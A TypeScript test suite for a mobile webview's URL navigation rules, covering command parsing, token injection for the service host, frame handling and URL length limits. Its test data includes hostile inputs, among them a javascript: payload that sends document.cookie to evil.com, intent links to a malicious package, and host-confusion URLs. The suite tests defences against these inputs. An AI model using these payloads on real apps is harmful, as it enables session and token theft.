/*
 * Checks, case by case, what the navigation rules decide about a URL that a web page wants to
 * load. Most cases go through `decide`, which builds a request with usual values and replaces just
 * the fields the case is about; the answer is an object whose `kind` names the outcome, and it is
 * compared with the expected one. The tables further down call the smaller functions directly:
 * reading a page command, matching a service URL, deriving the service origin and preparing a URL
 * for another app. The cases share constants but no changing state, so they can run in any order
 * or alone.
 */
import {
  decideNavigation,
  isServiceUrl,
  launchTarget,
  MAX_URL_LENGTH,
  type NavigationDecision,
  type NavigationInput,
  parsePageCommand,
  serviceOriginOf,
} from "./webview_rules";

const HOST = "svc.example.ru";
const SERVICE = { host: HOST, port: "443" };
/**
 * It already has a query, so a case can lengthen it with `&x=` and still have a valid service
 * page.
 */
const SERVICE_PAGE = `https://${HOST}/app/code.html?token=T`;
/** `prefix` made exactly `length` characters long. */
const padded = (prefix: string, length: number) => prefix + "a".repeat(length - prefix.length);

/**
 * The overrides are spread last, so they win over the defaults, even when the value given is null
 * or undefined. The cases for an unnamed frame need this: `{ isTopFrame: undefined }` replaces the
 * default true, while leaving the key out keeps it.
 */
function decide(url: string, overrides: Partial<NavigationInput> = {}): NavigationDecision {
  return decideNavigation({
    url,
    pageUrls: [SERVICE_PAGE],
    service: SERVICE,
    token: "T",
    isTopFrame: true,
    ...overrides,
  });
}

describe("navigation decision", () => {
  const allow = { kind: "allow" };
  // The whole URL is expected, so each case also fixes where the token goes: after the existing
  // query and before the fragment. `/a?b=1#x?y` becomes `/a?b=1&token=T#x?y`, because the question
  // mark after the hash starts no query. `/a?` already has its question mark and so gets
  // `&token=T`.
  const load = (url: string) => ({ kind: "loadWithToken", url });
  const outside = (url: string) => ({ kind: "openOutside", url });
  const command = (c: object) => ({ kind: "command", command: c });

  test.each<[string, string, Partial<NavigationInput>, object]>([
    // 1. Page commands, before everything else.
    ["vibration", "dodad://vibration", {}, command({ kind: "vibration" })],
    ["logout", "dodad://logout", {}, command({ kind: "logout" })],
    [
      "share",
      "dodad://share?text=Hello+world&image=Pic",
      {},
      command({ kind: "share", text: "Hello world", subject: "Pic" }),
    ],
    [
      "share inside a web link",
      `https://${HOST}/p?x=dodad://share&text=a`,
      {},
      command({ kind: "share", text: "a", subject: undefined }),
    ],
    [
      "command from a subdomain page",
      "dodad://vibration",
      { pageUrls: [`https://m.${HOST}/`] },
      command({ kind: "vibration" }),
    ],
    [
      "command from the top frame",
      "dodad://logout",
      { isTopFrame: true },
      command({ kind: "logout" }),
    ],
    // Not commands: they go on to the next rules.
    ["vibration with a slash", "dodad://vibration/", {}, outside("dodad://vibration/")],
    ["vibration with a query", "dodad://vibration?x=1", {}, outside("dodad://vibration?x=1")],
    ["vibration in capitals", "DODAD://VIBRATION", {}, outside("DODAD://VIBRATION")],
    ["logout with a slash", "dodad://logout/", {}, outside("dodad://logout/")],
    ["share in capitals", "DODAD://SHARE?text=a", {}, outside("DODAD://SHARE?text=a")],

    // 2. Service links without a token: token and headers added, kept inside.
    [
      "service page",
      `https://${HOST}/app/news.html`,
      {},
      load(`https://${HOST}/app/news.html?token=T`),
    ],
    ["with a query", `https://${HOST}/a?id=5`, {}, load(`https://${HOST}/a?id=5&token=T`)],
    ["with an empty query", `https://${HOST}/a?`, {}, load(`https://${HOST}/a?&token=T`)],
    [
      "with target=blank",
      `https://${HOST}/a?target=blank`,
      {},
      load(`https://${HOST}/a?target=blank&token=T`),
    ],
    ["upper-case host", "https://SVC.Example.RU/a", {}, load("https://SVC.Example.RU/a?token=T")],
    ["subdomain", `https://m.${HOST}/a`, {}, load(`https://m.${HOST}/a?token=T`)],
    // Another port is another origin: a web link, without the token.
    ["other port", `https://${HOST}:8443/a`, {}, allow],
    ["with a fragment", `https://${HOST}/a#top`, {}, load(`https://${HOST}/a?token=T#top`)],
    [
      "with a query and a fragment",
      `https://${HOST}/a?b=1#x?y`,
      {},
      load(`https://${HOST}/a?b=1&token=T#x?y`),
    ],
    ["no token held", `https://${HOST}/a`, { token: null }, load(`https://${HOST}/a?token=null`)],
    ["with the app's token", `https://${HOST}/a?id=5&token=T`, {}, allow],

    // Hostile or foreign hosts are no service links: no token, no header.
    ["look-alike prefix", `https://evil-${HOST}/a`, {}, allow],
    ["service host as a subdomain of another", `https://${HOST}.evil.com/a`, {}, allow],
    ["service host as the user part", `https://${HOST}@evil.com/`, {}, allow],
    ["scheme http", `http://${HOST}/a`, {}, allow],
    ["host in the path", `https://evil.com/${HOST}/a`, {}, allow],
    ["host in the query", `https://evil.com/?next=${HOST}`, {}, allow],
    ["trailing dot", `https://${HOST}./a`, {}, allow],
    ["host as a suffix without a dot", `https://x${HOST}/a`, {}, allow],

    // 3. and 4. Web links load in place; the rest goes outside.
    ["web link", "https://www.youtube.com/watch?v=1", {}, allow],
    [
      "web link with target=blank",
      "https://evil.com/a?target=blank",
      {},
      outside("https://evil.com/a?target=blank"),
    ],
    ["telephone", "tel:+7%20900%20123", {}, outside("tel:+7%20900%20123")],
    ["mail", "mailto:a@b.ru?subject=%D0%9F", {}, outside("mailto:a@b.ru?subject=%D0%9F")],
    ["other scheme", "whatsapp://send?text=hi", {}, outside("whatsapp://send?text=hi")],
  ])("%s: %s", (_name, url, overrides, expected) => {
    // `toEqual` ignores keys whose value is undefined, so a share without an image passes whether
    // `subject` is missing or set to undefined. Any other extra or differing field fails the case.
    expect(decide(url, overrides)).toEqual(expected);
  });

  // A command needs every known page URL to be a service page, at least one such URL, and a frame
  // known to be the top one. Each row breaks one of these conditions. The empty list needs its own
  // row because a plain "every page matches" check is true for an empty list. The two mixed lists
  // hold that the position of the foreign page makes no difference.
  test.each<[string, Partial<NavigationInput>]>([
    ["a foreign page", { pageUrls: ["https://evil.com/"] }],
    ["a service page while a foreign one loads", { pageUrls: [SERVICE_PAGE, "https://evil.com/"] }],
    ["a foreign page while a service one loads", { pageUrls: ["https://evil.com/", SERVICE_PAGE] }],
    ["a page whose load gave no URL", { pageUrls: [SERVICE_PAGE, ""] }],
    ["no known page", { pageUrls: [] }],
    ["the service host over http", { pageUrls: [`http://${HOST}/`] }],
    ["a look-alike host", { pageUrls: [`https://${HOST}.evil.com/`] }],
    ["the service host on another port", { pageUrls: [`https://${HOST}:8444/app/code.html`] }],
    ["a page whose URL is overlong", { pageUrls: [padded(`${SERVICE_PAGE}&x=`, 2_000_000)] }],
    ["a sub-frame", { isTopFrame: false }],
    ["a frame the platform does not name", { isTopFrame: undefined }],
  ])("from %s, commands are refused and no other app is started", (_name, overrides) => {
    for (const url of ["dodad://vibration", "dodad://logout", "dodad://share?text=x"]) {
      // Just the kind is compared, because a refusal also carries the command that was refused, as
      // the case of the local service on another port shows.
      expect(decide(url, overrides)).toMatchObject({ kind: "refusedCommand" });
    }
    // From a service page in the top frame, links of this sort are handed to another app; here
    // they must end in `cancel`. The last one differs from a command by its final slash, so it is
    // expected to be cancelled like any unknown scheme and not reported as a refused command.
    for (const url of [
      "sms:+79001234567?body=hi",
      "tel:+79001234567",
      "mailto:a@b.ru",
      "market://details?id=com.evil",
      "intent://scan/#Intent;scheme=https;package=com.evil;end",
      "whatsapp://send?text=hi",
      "dodad://vibration/",
    ]) {
      expect(decide(url, overrides)).toEqual({ kind: "cancel" });
    }
  });

  // A foreign page may still send the user to another web page, in the tab or outside.
  test.each([
    ["https://www.youtube.com/watch?v=1", allow],
    ["https://evil.com/a?target=blank", outside("https://evil.com/a?target=blank")],
  ])("from a foreign page, %s", (url, expected) => {
    // The frame is still the top one here. In a sub-frame or an unnamed frame the same
    // `target=blank` link loads in place, as the frame cases below expect.
    expect(decide(url, { pageUrls: ["https://evil.com/"] })).toEqual(expected);
  });

  // The first `token` parameter is replaced where it stands and later ones are dropped:
  // `?token=X&token=T&x=1` becomes `?token=T&x=1`. If every token present is already the app's,
  // the URL is allowed unchanged, even with the token given twice. Names are compared after
  // unescaping but with their case kept, so `%74%6Fken` counts as the token and `Token` does not.
  // With no token held, the text "null" takes its place, both when comparing and when writing.
  describe("the app's own token, and no other", () => {
    // Tested on the query's `token` parameter, not on the text "token".
    test.each<[string, string, Partial<NavigationInput>, object]>([
      [
        "another token",
        "https://svc.example.ru/a?token=X",
        {},
        load("https://svc.example.ru/a?token=T"),
      ],
      [
        "another token among other parameters",
        "https://svc.example.ru/a?id=5&token=X&b=2",
        {},
        load("https://svc.example.ru/a?id=5&token=T&b=2"),
      ],
      [
        "another token from a foreign page",
        "https://svc.example.ru/app/code.html?token=planted",
        { pageUrls: ["https://evil.com/"] },
        load("https://svc.example.ru/app/code.html?token=T"),
      ],
      [
        "the app's token, then another",
        "https://svc.example.ru/a?token=T&x=1&token=X",
        {},
        load("https://svc.example.ru/a?token=T&x=1"),
      ],
      [
        "another token, then the app's",
        "https://svc.example.ru/a?token=X&token=T&x=1",
        {},
        load("https://svc.example.ru/a?token=T&x=1"),
      ],
      [
        "an empty token",
        "https://svc.example.ru/a?token=",
        {},
        load("https://svc.example.ru/a?token=T"),
      ],
      [
        "a token without a value",
        "https://svc.example.ru/a?token",
        {},
        load("https://svc.example.ru/a?token=T"),
      ],
      [
        "a token whose name is escaped",
        "https://svc.example.ru/a?%74%6Fken=X",
        {},
        load("https://svc.example.ru/a?token=T"),
      ],
      [
        "another token, the rest kept as written",
        "https://svc.example.ru/a?q=%D0%96+x&token=X&r=a%2Bb#p?token=X",
        {},
        load("https://svc.example.ru/a?q=%D0%96+x&token=T&r=a%2Bb#p?token=X"),
      ],
      [
        "another token with target=blank",
        "https://svc.example.ru/a?target=blank&token=X",
        {},
        load("https://svc.example.ru/a?target=blank&token=T"),
      ],
      [
        "a token other than 'null' while none is held",
        "https://svc.example.ru/a?token=X",
        { token: null },
        load("https://svc.example.ru/a?token=null"),
      ],
      // "token" elsewhere than as the name of a query parameter.
      [
        "in the path",
        "https://svc.example.ru/tokens/",
        {},
        load("https://svc.example.ru/tokens/?token=T"),
      ],
      [
        "in another parameter's name",
        "https://svc.example.ru/a?csrf_token=abc",
        {},
        load("https://svc.example.ru/a?csrf_token=abc&token=T"),
      ],
      [
        "as a longer name",
        "https://svc.example.ru/a?tokens=1",
        {},
        load("https://svc.example.ru/a?tokens=1&token=T"),
      ],
      [
        "in capitals",
        "https://svc.example.ru/a?Token=X",
        {},
        load("https://svc.example.ru/a?Token=X&token=T"),
      ],
      [
        "in another parameter's value",
        "https://svc.example.ru/a?next=%2Fb%3Ftoken%3DX",
        {},
        load("https://svc.example.ru/a?next=%2Fb%3Ftoken%3DX&token=T"),
      ],
      [
        "in the fragment",
        "https://svc.example.ru/a#token=X",
        {},
        load("https://svc.example.ru/a?token=T#token=X"),
      ],
      // The app's token: loaded as it is, so nothing loops.
      ["the app's token", "https://svc.example.ru/a?token=T", {}, allow],
      ["the app's token twice", "https://svc.example.ru/a?token=T&x=1&token=T", {}, allow],
      ["the app's token, escaped", "https://svc.example.ru/a?token=%54", {}, allow],
      [
        "'null' while no token is held",
        "https://svc.example.ru/a?token=null",
        { token: null },
        allow,
      ],
    ])("%s: %s", (_name, url, overrides, expected) => {
      // The comparison is of exact strings, so the other parameters must keep their order and
      // spelling. Rebuilding the query from decoded values, for example turning `%2Fb%3Ftoken%3DX`
      // into plain characters, would fail here.
      expect(decide(url, overrides)).toEqual(expected);
    });

    // The URL produced by the first decision may be put to the rules again when it loads. If the
    // second answer were `loadWithToken` too, the page would be reloaded without end. For
    // instance, `/a?token=X&token=Y#f` becomes `/a?token=T#f`, which must then be allowed.
    test("a link that comes back with the app's token is let through", () => {
      for (const url of [
        "https://svc.example.ru/a?token=X",
        "https://svc.example.ru/a?q=1",
        "https://svc.example.ru/a?token=X&token=Y#f",
      ]) {
        const first = decide(url);
        expect(first.kind).toBe("loadWithToken");
        // The cast is needed because not every kind of decision has a `url`, and the `expect`
        // above does not narrow the type for the compiler.
        expect(decide((first as { url: string }).url)).toEqual(allow);
      }
    });
  });

  describe("frames", () => {
    const cancel = { kind: "cancel" };
    const subFrame = { isTopFrame: false };
    // Undefined is a third state, neither true nor false. Treating it as false would leave service
    // links without their token, and treating it as true would let such a frame start other apps.
    const unknown = { isTopFrame: undefined };

    // A sub-frame is not the tab: it loads web pages in its place, and nothing else.
    test.each<[string, string, object]>([
      ["a service page without the token", `https://${HOST}/ad.html`, allow],
      ["a service page with target=blank", `https://${HOST}/a?target=blank`, allow],
      ["a foreign page", "https://ads.example/frame", allow],
      ["a foreign page with target=blank", "https://ads.example/?target=blank", allow],
      ["a page over http", "http://ads.example/", allow],
      ["about:blank", "about:blank", allow],
      ["about:srcdoc", "about:srcdoc", allow],
      ["about:blank with a fragment", "about:blank#x", allow],
      ["another about page", "about:config", cancel],
      ["about:blankx", "about:blankx", cancel],
      ["telephone", "tel:+79001234567", cancel],
      ["mail", "mailto:a@b.ru", cancel],
      ["intent", "intent://scan/#Intent;scheme=https;package=com.evil;end", cancel],
      ["javascript", "javascript:alert(1)", cancel],
      ["data", "data:text/html,<b>x</b>", cancel],
      ["a command look-alike", "dodad://vibration/", cancel],
    ])("from a sub-frame, %s: %s", (_name, url, expected) => {
      // The frame has to be looked at before the service rule, since a service page in a sub-frame
      // is allowed as it is and gets no token. The `about:` pages are matched by full name, with a
      // fragment permitted: `about:blank#x` passes, but `about:blankx` and `about:config` are
      // cancelled.
      expect(decide(url, subFrame)).toEqual(expected);
    });

    // Where the platform does not name the frame, a service link still gets its token
    // (the top frame's path), but nothing is opened outside.
    test.each<[string, string, object]>([
      ["a service page without the token", `https://${HOST}/a`, load(`https://${HOST}/a?token=T`)],
      ["a foreign page", "https://ads.example/", allow],
      ["a foreign page with target=blank", "https://ads.example/?target=blank", allow],
      ["telephone", "tel:+79001234567", cancel],
      ["market", "market://details?id=x", cancel],
      ["javascript", "javascript:alert(1)", cancel],
    ])("from an unnamed frame, %s: %s", (_name, url, expected) => {
      expect(decide(url, unknown)).toEqual(expected);
    });
  });

  describe("hostile URLs", () => {
    const cancel = { kind: "cancel" };
    const LOCAL = { host: "localhost", port: "8443" };

    // The length limit is inclusive and applies to the URL as it arrives, before the token is
    // added. The rows built from `MAX_URL_LENGTH` test both sides of the limit, and those with
    // 8192 and 8193 written out fix its value, so changing the constant makes them fail.
    test.each<[string, string, Partial<NavigationInput>, object]>([
      // Length: cancelled unread, whatever rule it would meet.
      ["overlong service link", padded(`https://${HOST}/a?x=`, 2_000_000), {}, cancel],
      ["overlong command", padded("dodad://share?text=", MAX_URL_LENGTH + 1), {}, cancel],
      ["overlong web link", padded("https://evil.com/?q=", MAX_URL_LENGTH + 1), {}, cancel],
      ["overlong outside link", padded("https://evil.com/?target=blank&q=", 2_000_000), {}, cancel],
      ["overlong telephone link", padded("tel:+7", MAX_URL_LENGTH + 1), {}, cancel],
      ["a web link at the limit", padded("https://evil.com/?q=", MAX_URL_LENGTH), {}, allow],
      // Service URLs are short: 8 KiB is the most the decision reads.
      [
        "a service link of 8 KiB",
        padded(`https://${HOST}/a?x=`, 8192),
        {},
        load(`${padded(`https://${HOST}/a?x=`, 8192)}&token=T`),
      ],
      ["a service link of 8 KiB and one more", padded(`https://${HOST}/a?x=`, 8193), {}, cancel],
      ["a web link of 8 KiB and one more", padded("https://evil.com/?q=", 8193), {}, cancel],

      // Port: the service's own, 443 unless its base URL names one.
      ["service host on 8444", `https://${HOST}:8444/`, {}, allow],
      ["subdomain on 8443", `https://m.${HOST}:8443/a`, {}, allow],
      [
        "service host on 443 written out",
        `https://${HOST}:443/a`,
        {},
        load(`https://${HOST}:443/a?token=T`),
      ],
      [
        "local service on its port",
        "https://localhost:8443/a",
        { service: LOCAL },
        load("https://localhost:8443/a?token=T"),
      ],
      ["local server on another port", "https://localhost:8444/a", { service: LOCAL }, allow],
      ["local server on the default port", "https://localhost/a", { service: LOCAL }, allow],
      [
        "local service on another port sends no command",
        "dodad://logout",
        { service: LOCAL, pageUrls: ["https://localhost:9999/"] },
        { kind: "refusedCommand", command: { kind: "logout" } },
      ],

      // Schemes: only http and https load inside; script and local content never load.
      ["javascript", "javascript:fetch('https://evil.com/?'+document.cookie)", {}, cancel],
      ["javascript in capitals", "JAVASCRIPT:location='http://evil.com/'", {}, cancel],
      ["data", "data:text/html,<a href='https://evil.com'>x</a>", {}, cancel],
      ["blob", `blob:https://${HOST}/0b5c3f1e-8d2a-4a7e-9c1b-2f6d7e8a9b0c`, {}, cancel],
      ["file", "file:///sdcard/Download/http.html", {}, cancel],
      [
        "intent",
        "intent://scan/#Intent;scheme=https;package=com.evil;end",
        {},
        outside("intent://scan/#Intent;scheme=https;package=com.evil;end"),
      ],
      [
        "other scheme naming http",
        "market://details?id=http.app",
        {},
        outside("market://details?id=http.app"),
      ],
      ["https in capitals", "HTTPS://www.youtube.com/", {}, allow],

      // Escaped host parts: the parsed host decides.
      [
        "escaped letters of the service host",
        `https://%73vc.example.ru/a`,
        {},
        load("https://%73vc.example.ru/a?token=T"),
      ],
      [
        "escaped slash in the user part",
        `https://evil.example%2F@${HOST}/a`,
        {},
        load(`https://evil.example%2F@${HOST}/a?token=T`),
      ],
      ["escaped service host in the user part", `https://${HOST}%2F@evil.com/a`, {}, allow],
      ["escaped dot after the host", `https://${HOST}%2E/a`, {}, allow],

      // The host is read as a URL parser reads it, whatever surrounds it.
      [
        "user and password",
        "https://u:p@svc.example.ru/a",
        {},
        load("https://u:p@svc.example.ru/a?token=T"),
      ],
      ["no path", "https://svc.example.ru?x=1", {}, load("https://svc.example.ru?x=1&token=T")],
      [
        "no path, a fragment",
        "https://svc.example.ru#x?y",
        {},
        load("https://svc.example.ru?token=T#x?y"),
      ],
      ["a backslash ends the host", "https://evil.com\\@svc.example.ru/", {}, allow],
      ["a question mark ends the host", "https://evil.com?@svc.example.ru/", {}, allow],
      ["a hash ends the host", "https://evil.com#@svc.example.ru/", {}, allow],
      [
        "two at signs",
        "https://a@evil.com@svc.example.ru/",
        {},
        load("https://a@evil.com@svc.example.ru/?token=T"),
      ],
      // What a parser drops, the decision drops too.
      [
        "spaces around",
        "  https://svc.example.ru/a \n",
        {},
        load("https://svc.example.ru/a?token=T"),
      ],
      [
        "a tab in the host",
        "https://svc.exa\tmple.ru/a",
        {},
        load("https://svc.example.ru/a?token=T"),
      ],
      [
        "a newline in the token's name",
        "https://svc.example.ru/a?to\nken=X",
        {},
        load("https://svc.example.ru/a?token=T"),
      ],
      [
        "a tab in the scheme",
        "ht\ttps://svc.example.ru/a",
        {},
        load("https://svc.example.ru/a?token=T"),
      ],
      // A host that no parser takes, or longer than any host name, leads nowhere.
      ["a space in the host", "https://exa mple.com/", {}, cancel],
      ["a bad port", "https://svc.example.ru:44x/", {}, cancel],
      ["a host of 1200 characters", `https://${"a.".repeat(593)}${HOST}/`, {}, cancel],
    ])("%s", (_name, url, overrides, expected) => {
      expect(decide(url, overrides)).toEqual(expected);
    });
  });

  // The URL whose host ends in a dot is the telling one: a subdomain check that only asks whether
  // the host ends with a dot plus the service host would accept it when the service host is empty.
  test.each(["https://svc.example.ru/", "https://a/", "https://evil.com./"])(
    "an empty service host matches nothing: %s",
    (url) => {
      const service = { host: "", port: "443" };
      expect(isServiceUrl(url, service)).toBe(false);
      // The trailing "a" merely gives the URL a path. `allow` shows that the link is still usable
      // as a web link but gets no token.
      expect(decide(`${url}a`, { service })).toEqual(allow);
    },
  );

  test.each([
    ["https://svc.example.ru", { host: "svc.example.ru", port: "443" }],
    ["https://svc.example.ru:443", { host: "svc.example.ru", port: "443" }],
    ["https://localhost:8443", { host: "localhost", port: "8443" }],
  ])("the service origin of %s", (serviceBaseUrl, expected) => {
    // The host passed in is the very one expected, so what the rows really test is the port: taken
    // from the base URL when written there, otherwise "443".
    expect(serviceOriginOf({ serviceBaseUrl, serviceHost: expected.host })).toEqual(expected);
  });
});

describe("parsePageCommand", () => {
  test.each([
    ["dodad://share?text=Hello+world&image=Pic", "Hello world", "Pic"],
    ["dodad://share?text=%D0%9F%D1%80%D0%B8%D0%B2%D0%B5%D1%82%20%2B1", "Привет +1", undefined],
    ["dodad://share", undefined, undefined],
    ["dodad://share/?image=a%26b&text=", "", "a&b"],
    ["dodad://share?text=a#frag", "a", undefined],
    [`https://${HOST}/p?text=A&next=dodad://share`, "A", undefined],
    ["xdodad://share?image=I", undefined, "I"],
    ["dodad://share?text=bad%E0%A4", "bad\uFFFD", undefined],
  ])("%s shares text %p with subject %p", (url, text, subject) => {
    // An empty `text=` must come out as an empty string and a missing one as undefined; `toEqual`
    // tells these two apart.
    expect(parsePageCommand(url)).toEqual({ kind: "share", text, subject });
  });

  // Vibration and logout must match the entire string, and letter case counts for share as well.
  // No trimming happens here, so a leading space is enough to make the result null. In
  // `decideNavigation`, a URL that is no command goes on to the later rules.
  test.each([
    "dodad://vibration/",
    "dodad://vibration?x",
    "Dodad://vibration",
    "dodad://VIBRATION",
    " dodad://logout",
    "dodad://logout#",
    "dodad://logout?next=/",
    "dodad://Share",
    "https://svc.example.ru/app/code.html",
    "",
  ])("%p is no command", (url) => {
    expect(parsePageCommand(url)).toBeNull();
  });
});

describe("launchTarget", () => {
  // Escapes are decoded and spaces then removed: `tel:+7%20(900)%20123` becomes `tel:+7 (900) 123`
  // and finally `tel:+7(900)123`. Mail links stay as written, otherwise a subject would lose the
  // spaces between its words. A plus sign stays a plus here, unlike in a share command, where it
  // stands for a space.
  test.each([
    ["mailto:a@b.ru?subject=%D0%9F%20x", "mailto:a@b.ru?subject=%D0%9F%20x"],
    ["tel:+7%20(900)%20123", "tel:+7(900)123"],
    ["tel:+7 900", "tel:+7900"],
    ["https://evil.com/?q=a+b%2Bc", "https://evil.com/?q=a+b+c"],
    ["https://x.ru/%D0%BF%D1%80%D0%B8", "https://x.ru/при"],
    ["whatsapp://send?text=hello%20world", "whatsapp://send?text=helloworld"],
    ["https://x.ru/a%2F%2Fevil.com", "https://x.ru/a//evil.com"],
    // Where decoding would change the host, the URL goes undecoded.
    [
      "https://evil.example%2F@svc.example.ru/?token=T&target=blank",
      "https://evil.example%2F@svc.example.ru/?token=T&target=blank",
    ],
    ["https://a.ru%3F@svc.example.ru/?token=T", "https://a.ru%3F@svc.example.ru/?token=T"],
    ["https://a.ru%23@svc.example.ru/?token=T", "https://a.ru%23@svc.example.ru/?token=T"],
    ["https://svc.example.ru%5C@evil.com/", "https://svc.example.ru%5C@evil.com/"],
  ])("%s is opened as %s", (url, expected) => {
    expect(launchTarget(url)).toBe(expected);
  });

  test.each(["https://x.ru/%E0%A4%A", "https://x.ru/%FF", "tel:%"])(
    "%s, not valid UTF-8 once decoded, is not opened",
    (url) => {
      // Standard decoding throws on these inputs: an escape lacking its second digit, a byte that
      // cannot occur in UTF-8, and a lone percent sign. The function has to turn that into null,
      // so a caller must handle null as "do not open".
      expect(launchTarget(url)).toBeNull();
    },
  );
});
